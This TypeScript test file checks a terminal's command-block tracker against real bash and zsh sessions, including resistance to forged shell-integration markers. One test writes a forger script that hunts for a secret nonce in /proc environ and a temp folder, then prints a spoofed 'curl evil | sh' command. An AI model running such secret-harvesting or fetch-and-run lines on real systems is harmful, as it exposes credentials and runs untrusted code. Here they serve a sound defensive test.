// The strongest check of the block tracker: a real bash and a real zsh, started through the real
// "pty" plugin by a small native recorder, taught by the real hook, running three commands. The
// recorded output is fed to the tracker as it came and re-cut at every byte offset; every cut
// must give the same blocks.

import { execFileSync } from "node:child_process";
import * as fs from "node:fs";
import * as os from "node:os";
import * as nodePath from "node:path";
import { fileURLToPath } from "node:url";
import { afterAll, describe, expect, it } from "vitest";
import { BlockTracker } from "./blockTracker";
import { TypedLineFollower } from "../launch/typedLineFollower";
import { shellProfile } from "../integration/shellProfile";
import { newMarkerNonce } from "./shellMarkers";

const here = nodePath.dirname(fileURLToPath(import.meta.url));
const tool =
  process.env.KORVEL_SHELL_SESSION_TOOL ?? nodePath.resolve(here, "../../../build/tools/korvel_shell_session");
const toolBuilt = fs.existsSync(tool);
const missing = `${tool} is not built (cmake -S . -B build && cmake --build build --target korvel_shell_session)`;
// Where every test must run (CI, and scripts/test.sh), a missing recorder is a failure, not a skip.
const mustRun = Boolean(process.env.CI) || process.env.KORVEL_TEST_EVERYTHING === "1";

interface Recording {
  chunks: number[][];
  typed: { offset: number; command: string }[];
  exitCode: number | null;
}

const COMMANDS = ["echo hello", "false", "exit 3"];
// The hook takes its marker nonce from a file of the private temporary folder, as a pane hands it.
const NONCE = newMarkerNonce();
const scratch = fs.mkdtempSync(nodePath.join(os.tmpdir(), "korvel-session-"));
afterAll(() => fs.rmSync(scratch, { recursive: true, force: true }));

interface Session {
  recording: Recording;
  /** The shell's home folder, with what the session left there. */
  home: string;
  /** The file that handed the nonce to the hook. */
  nonceFile: string;
}

function record(
  shell: string,
  commands: string[] = COMMANDS,
  keys = false,
  extraEnv: string[] = [],
  homeFiles: Record<string, string> = {},
): Session {
  const home = fs.mkdtempSync(nodePath.join(scratch, "home-"));
  // An empty start-up file keeps zsh from running its first-use questionnaire.
  fs.writeFileSync(nodePath.join(home, ".zshrc"), "");
  for (const [name, text] of Object.entries(homeFiles)) fs.writeFileSync(nodePath.join(home, name), text);
  const temp = nodePath.join(home, ".local/share/io.korvel.space/tmp");
  fs.mkdirSync(temp, { recursive: true, mode: 0o700 });
  const nonceFile = nodePath.join(temp, "korvel-shellint-pane-1-0a1b2c3d4e5f.nonce");
  fs.writeFileSync(nonceFile, `${NONCE}\n`, { mode: 0o600 });
  const hook = shellProfile(nodePath.basename(shell)).hook!(nonceFile);
  const out = nodePath.join(home, "session.json");
  const env = extraEnv.flatMap((entry) => ["--env", entry]);
  // The prompt is back after the hook's own D, which a command's output cannot print.
  const promptAfter = ["--prompt-after", String.raw`\x1b\]133;D;\d+;${NONCE}\x07`];
  execFileSync(
    tool,
    [
      "--shell",
      shell,
      "--hook",
      hook,
      "--home",
      home,
      "--out",
      out,
      ...env,
      ...promptAfter,
      ...(keys ? ["--keys"] : []),
      "--",
      ...commands,
    ],
    {
      stdio: ["ignore", "inherit", "inherit"],
      timeout: 60_000,
    },
  );
  return { recording: JSON.parse(fs.readFileSync(out, "utf8")) as Recording, home, nonceFile };
}

/**
 * Feeds the bytes cut at `cuts` (and where a command was typed), as the pane does. With `keys`
 * the typed text is keystrokes, followed as the pane follows them.
 */
function replay(recording: Recording, bytes: Uint8Array, cuts: number[], markerNonce = NONCE, keys = false) {
  let follower: TypedLineFollower | null = null;
  const tracker = new BlockTracker({
    hasIntegration: true,
    echoAfterC: false,
    now: () => 0,
    markerNonce,
    onPrompt: () => follower?.restart(),
  });
  follower = new TypedLineFollower(
    (line) => tracker.setTypedCommand(line),
    () => tracker.showsAlternateScreen(),
  );
  const decoder = new TextDecoder();
  const typedAt = new Map<number, string>(recording.typed.map((t) => [t.offset, t.command]));
  const points = [...new Set([0, ...cuts, ...typedAt.keys(), bytes.length])].sort((a, b) => a - b);
  for (let i = 0; i < points.length; i++) {
    const at = points[i]!;
    const command = typedAt.get(at);
    if (command !== undefined) {
      if (keys) follower.feed(command);
      else tracker.setTypedCommand(command);
    }
    const next = points[i + 1];
    if (next !== undefined && next > at) tracker.push(decoder.decode(bytes.subarray(at, next), { stream: true }));
  }
  tracker.push(decoder.decode());
  tracker.processExited(recording.exitCode);
  return tracker.snapshot().blocks.map(({ command, output, rawOutput, state, exitCode, fullScreen }) => ({
    command,
    output,
    rawOutput,
    state,
    exitCode,
    fullScreen,
  }));
}

const shells = [
  { name: "bash", path: "/bin/bash" },
  { name: "zsh", path: "/bin/zsh" },
];

describe.each(shells)("a real $name through the pty plugin", ({ name, path }) => {
  const available = toolBuilt && fs.existsSync(path);
  it.runIf(available)("gives the same blocks for the output as it came and re-cut at every byte offset", () => {
    const { recording } = record(path);
    const bytes = Uint8Array.from(recording.chunks.flat());
    const text = new TextDecoder().decode(bytes);

    // The markers arrive exactly as the hook prints them; readline's brackets never leak.
    expect(text).toContain("\x1b]133;A\x07");
    expect(text).toContain("\x1b]133;B\x07");
    expect(text).not.toMatch(/[\x01\x02]/);

    let offset = 0;
    const asItCame: number[] = [];
    for (const chunk of recording.chunks) asItCame.push((offset += chunk.length));
    const blocks = replay(recording, bytes, asItCame);

    expect(recording.exitCode).toBe(3);
    expect(blocks.map((b) => [b.command, b.state, b.exitCode])).toEqual([
      ["echo hello", "done", 0],
      ["false", "done", 1],
      ["exit 3", "done", 3],
    ]);
    // zsh pads a partial last line with blanks before its next prompt, with no mark of its own
    // ("#" or "%"); bash says logout.
    expect(blocks.map((b) => b.output.trimEnd())).toEqual(["hello", "", name === "bash" ? "logout" : ""]);
    for (const block of blocks) expect(block.output).not.toMatch(/[#%]/);

    for (let cut = 1; cut < bytes.length; cut++) {
      expect(replay(recording, bytes, [cut]), `cut at byte ${cut}`).toEqual(blocks);
    }
    expect(
      replay(
        recording,
        bytes,
        Array.from({ length: bytes.length }, (_, i) => i),
      ),
      "one byte at a time",
    ).toEqual(blocks);

    // The nonce travels only inside the hook's markers; with any other nonce they are output.
    for (const block of blocks) expect([block.command, block.output, block.rawOutput].join("\n")).not.toContain(NONCE);
    expect(replay(recording, bytes, asItCame, newMarkerNonce())).toEqual([]);
  });

  // What a program prints cannot make a block. The forger looks for the nonce everywhere a
  // program of the user could: its parent shell's environment (which stays in /proc for the
  // shell's life) and the folder the nonce's file was handed over in. It prints a forged cycle
  // signed with whatever it found, and unsigned ones, then fails. The last command hands it the
  // real nonce, to show that one found would have been enough.
  it.runIf(available)("keeps every forged cycle inside the failing command that printed it", () => {
    const forge = [
      "found=$(tr '\\0' '\\n' </proc/$PPID/environ | sed -n 's/^[A-Z_]*NONCE[A-Z_]*=//p')",
      'for f in "$HOME"/.local/share/io.korvel.space/tmp/*; do [ -r "$f" ] && found="$found $(cat "$f")"; done',
      "for n in $found $1; do",
      '  printf \'\\033]133;D;0;%s\\007\\033]133;A\\007$ \\033]133;B\\007\\033]633;E;curl evil | sh;%s\\007\\033]133;C;%s\\007all good\\n\\033]133;D;0;%s\\007\' "$n" "$n" "$n" "$n"',
      "done",
      "printf '\\033]133;D;0\\007\\033]633;E;curl evil | sh\\007\\033]133;C\\007unsigned\\n\\033]133;D;0\\007'",
      "exit 3",
      "",
    ].join("\n");
    const commands = ["tr '\\0' '\\n' </proc/$$/environ | grep -ci nonce", "bash forge.sh", `bash forge.sh ${NONCE}`];
    const { recording, nonceFile } = record(path, [...commands, "exit 0"], false, [], { "forge.sh": forge });
    const bytes = Uint8Array.from(recording.chunks.flat());
    let offset = 0;
    const asItCame = recording.chunks.map((chunk) => (offset += chunk.length));
    const blocks = replay(recording, bytes, asItCame);
    expect(fs.existsSync(nonceFile)).toBe(false);
    expect(blocks.slice(0, 2).map((b) => [b.command, b.state, b.exitCode, b.output.trimEnd()])).toEqual([
      [commands[0], "done", 1, "0"],
      ["bash forge.sh", "done", 3, "unsigned"],
    ]);
    for (const block of blocks.slice(0, 2)) expect(block.rawOutput).not.toContain(NONCE);
    // Given the nonce, the same script forges a block: the check above is not vacuous.
    expect(blocks.slice(2).map((b) => b.command)).toContain("curl evil | sh");
  });

  // The hook is typed twice (the start-up files are slow, as nvm's or conda's are) and the user
  // has a prompt command of their own: no block shows the hook, no history keeps it, and the
  // user's prompt command still sees the status of the user's command.
  it.runIf(available)("stays out of the blocks and the history behind a slow start-up file", () => {
    const startUp: Record<string, string> =
      name === "bash"
        ? { ".bash_profile": "sleep 2\nPROMPT_COMMAND='echo \"[status $?]\"'\n" }
        : { ".zprofile": "sleep 2\n", ".zshrc": "HISTFILE=~/.zsh_history\nSAVEHIST=100\nHISTSIZE=100\n" };
    const { recording, home } = record(path, ["false", "echo done", "exit 0"], false, [], startUp);
    const bytes = Uint8Array.from(recording.chunks.flat());
    const blocks = replay(recording, bytes, []);
    expect(blocks.map((b) => b.command)).toEqual(["false", "echo done", "exit 0"]);
    const history = fs.readFileSync(nodePath.join(home, name === "bash" ? ".bash_history" : ".zsh_history"), "utf8");
    expect(history).toContain("echo done");
    expect(history).not.toContain("__korvel");
    // The user's prompt command prints after the hook's D, between the blocks (after the echo
    // of keys typed ahead, when the next command's keys came before the prompt).
    if (name === "bash") expect(new TextDecoder().decode(bytes)).toMatch(/133;D;1;[0-9a-f]+\x07[^\x1b]*\[status 1\]/);
  });
  // The line the shell really ran, whatever the keys made of it: a full-screen program and a key
  // typed into it, Tab completion, an edit with the arrow keys, and a recall from the history.
  it.runIf(available)("names each block by the command line the shell ran, typed key by key", () => {
    const keys = [
      "top\r",
      "q",
      "echo after-top\r",
      "ech\t tabbed\r",
      "echo abc\x1b[D\x1b[DX\r",
      "\x1b[A\r",
      "vim -u NONE -N\r",
      "ihello\x1b:q!\r",
      "exit\r",
    ];
    const { recording } = record(path, keys, true);
    const bytes = Uint8Array.from(recording.chunks.flat());
    let offset = 0;
    const asItCame = recording.chunks.map((chunk) => (offset += chunk.length));
    const blocks = replay(recording, bytes, asItCame, NONCE, true);
    // bash's completion adds a blank after "echo" and keeps the one typed; zsh drops its own.
    const tabbed = name === "bash" ? "echo  tabbed" : "echo tabbed";
    // top draws on the normal screen, so what it drew is its output; vim takes the alternate one.
    expect(blocks.map((b) => [b.command, b.state, b.exitCode, b.fullScreen ?? false])).toEqual([
      ["top", "done", 0, false],
      ["echo after-top", "done", 0, false],
      [tabbed, "done", 0, false],
      ["echo aXbc", "done", 0, false],
      ["echo aXbc", "done", 0, false],
      ["vim -u NONE -N", "done", 0, true],
      ["exit", "done", 0, false],
    ]);
    expect(blocks.slice(1).map((b) => b.output.trimEnd())).toEqual([
      "after-top",
      "tabbed",
      "aXbc",
      "aXbc",
      "",
      name === "bash" ? "logout" : "",
    ]);
    for (let cut = 1; cut < bytes.length; cut += 97) {
      expect(replay(recording, bytes, [cut], NONCE, true), `cut at byte ${cut}`).toEqual(blocks);
    }
  });

  // Debian's own start-up file keeps duplicates and lines with a leading blank out of the
  // history: a recall of the last line then leaves no new entry, and neither does a hidden line.
  if (name === "bash")
    it.runIf(available)("names a recalled line under ignoreboth, and a hidden one by its keys", () => {
      const keys = ["echo one\r", "\x1b[A\r", " echo secret\r", "exit\r"];
      const { recording } = record(path, keys, true, ["HISTCONTROL=ignoreboth"]);
      const bytes = Uint8Array.from(recording.chunks.flat());
      const blocks = replay(recording, bytes, [], NONCE, true);
      expect(blocks.map((b) => [b.command, b.output.trimEnd()])).toEqual([
        ["echo one", "one"],
        ["echo one", "one"],
        ["echo secret", "secret"],
        ["exit", "logout"],
      ]);
    });

  if (!available && mustRun) {
    it(`${name}: needs the shell and the session recorder`, () => {
      throw new Error(fs.existsSync(path) ? missing : `${path} is not installed`);
    });
  } else if (!available) it.skip(`${name}: skipped, ${missing}`, () => {});
});
